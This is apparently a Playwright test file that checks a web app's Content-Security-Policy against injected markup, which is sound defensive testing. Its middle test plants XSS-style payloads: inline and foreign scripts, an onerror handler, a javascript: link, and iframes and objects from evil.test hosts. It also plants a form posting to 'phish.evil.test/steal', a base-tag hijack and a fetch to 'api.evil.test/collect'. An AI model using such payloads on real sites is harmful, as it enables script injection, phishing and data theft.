/*
 * Loads the built app and compares the violations the browser reports with those each test
 * expects. A recorder installed before navigation collects them in a list on the page, and the
 * function it hands back reads that list at any later moment. The first and last tests expect it
 * to stay empty, while the middle one plants markup and expects an exact set of directives. That
 * test keeps a second list, `ran`, which planted code would write to if it executed. Both lists
 * belong to the loaded document, so a navigation would lose their contents.
 */
import type { Page } from "@playwright/test";
import { expect, test } from "./support/fixtures";

// The built app's Content-Security-Policy, checked in Chromium: markup slipped into the page can
// run no script, frame nothing, re-base no link and submit nowhere, and nothing it asks for leaves
// 127.0.0.1 (the fixtures fail a test on a dialog or an off-host request); the app itself still
// reaches its backend, styles itself and loads images.

/** The directives the page has reported as violated so far. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  // Init scripts run before the page's own scripts, so violations during start-up are caught too.
  // For that, watchViolations has to be called before page.goto.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (globalThis as { cspViolations?: string[] }).cspViolations = seen;
    // The effective directive is the specific one that applied: a policy that names just
    // script-src is still reported as script-src-elem or script-src-attr.
    document.addEventListener("securitypolicyviolation", (event) => seen.push(event.effectiveDirective));
  });
  return () => page.evaluate(() => (globalThis as { cspViolations?: string[] }).cspViolations ?? []);
}

test("the built page carries the policy and the app works under it", async ({ page, admin }) => {
  const violations = await watchViolations(page);
  await page.goto("/");
  await expect(page.getByRole("button", { name: "Create an account" })).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain(`connect-src 'self' ${admin.backendUrl}`);
  // Read after the button is visible, so that whatever start-up violated is already in the list.
  expect(await violations()).toEqual([]);
});

test("hostile markup runs nothing, frames nothing, re-bases and submits nothing", async ({ page }) => {
  const violations = await watchViolations(page);
  await page.goto("/");
  await expect(page.getByRole("button", { name: "Create an account" })).toBeVisible();
  const startUrl = page.url();

  await page.evaluate(() => {
    // The planted snippets push to this array through `window.ran`, so it has to exist before any
    // of them is inserted.
    const ran = (globalThis as { ran?: string[] }).ran ?? [];
    (globalThis as { ran?: string[] }).ran = ran;
    const holder = document.createElement("div");
    // Above the app's pages, so that the link can be clicked like any other.
    holder.style.cssText = "position: fixed; top: 0; left: 0; z-index: 100000";
    document.body.append(holder);
    // The scripts are built as elements because a script tag inserted through insertAdjacentHTML
    // does not run, policy or not, and would prove nothing.
    const inline = document.createElement("script");
    inline.textContent = "window.ran.push('inline'); alert('inline')";
    holder.append(inline);
    const foreign = document.createElement("script");
    foreign.src = "https://cdn.evil.test/x.js";
    holder.append(foreign);
    holder.insertAdjacentHTML(
      "beforeend",
      "<img src=\"/missing.png\" onerror=\"window.ran.push('handler'); alert('handler')\">" +
        "<iframe srcdoc=\"<script>parent.alert('srcdoc')</script>\"></iframe>" +
        '<iframe src="https://frame.evil.test/"></iframe>' +
        '<object data="https://object.evil.test/x"></object>' +
        '<embed src="https://embed.evil.test/x">' +
        "<a id=\"js\" href=\"javascript:window.ran.push('link');alert('link')\">js</a>" +
        '<form id="phish" action="https://phish.evil.test/steal" method="post"><input name="p" value="x"></form>',
    );
  });
  await page.locator("#js").click();
  // Calling submit() fires no submit event, so no handler of the app can step in and the policy
  // has to stop it.
  await page.evaluate(() => (document.getElementById("phish") as HTMLFormElement).submit());
  // A <base> may not re-point relative links.
  const resolved = await page.evaluate(() => {
    const base = document.createElement("base");
    base.href = "https://base.evil.test/";
    document.head.append(base);
    const link = document.createElement("a");
    link.href = "relative";
    return link.href;
  });
  expect(new URL(resolved).origin).toBe(new URL(startUrl).origin);
  // Both outcomes become strings, so a refused fetch is a result to compare rather than an
  // exception in the evaluate.
  const fetched = await page.evaluate(() =>
    fetch("https://api.evil.test/collect").then(
      () => "sent",
      () => "refused",
    ),
  );
  expect(fetched).toBe("refused");

  // Violation events arrive asynchronously, hence the poll. A set ignores order and repeats, such
  // as the inline and the foreign script both giving script-src-elem, but an unexpected directive
  // still fails. The connect-src entry shows that the policy itself refused the fetch, not just
  // the fixtures.
  await expect
    .poll(async () => new Set(await violations()))
    .toEqual(
      new Set([
        "script-src-elem",
        "script-src-attr",
        "frame-src",
        "object-src",
        "form-action",
        "base-uri",
        "connect-src",
      ]),
    );
  // An empty array also shows that the document was not replaced, since a fresh one would have no
  // `ran`.
  expect(await page.evaluate(() => (globalThis as { ran?: string[] }).ran)).toEqual([]);
  expect(page.url()).toBe(startUrl);
});

test("styles may be injected at run time and images load from the backend and https hosts", async ({
  page,
  admin,
}) => {
  const violations = await watchViolations(page);
  const pixel = Buffer.from(
    "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=",
    "base64",
  );
  // A page route goes before the fixtures' refusal of off-host requests: it answers this image.
  await page.route("https://images.example.test/**", (route) =>
    route.fulfill({ status: 200, contentType: "image/png", body: pixel }),
  );
  await page.goto("/");
  await expect(page.getByRole("button", { name: "Create an account" })).toBeVisible();
  // The backend's address is passed as an argument because the callback is serialized into the
  // page and cannot see `admin`.
  const result = await page.evaluate(async (backend) => {
    const style = document.createElement("style");
    style.textContent = "#styled { color: rgb(1, 2, 3); }";
    document.head.append(style);
    const styled = document.createElement("p");
    styled.id = "styled";
    document.body.append(styled);
    const load = (src: string) =>
      new Promise<boolean>((resolve) => {
        // A failed image resolves to false instead of rejecting, so the comparison below shows
        // which of the two did not load.
        const image = new Image();
        image.onload = () => resolve(true);
        image.onerror = () => resolve(false);
        image.src = src;
      });
    return {
      color: getComputedStyle(styled).color,
      backendImage: await load(`${backend}/media/messages/welcome.svg`),
      httpsImage: await load("https://images.example.test/pixel.png"),
    };
  }, admin.backendUrl);
  expect(result).toEqual({ color: "rgb(1, 2, 3)", backendImage: true, httpsImage: true });
  expect(await violations()).toEqual([]);
});
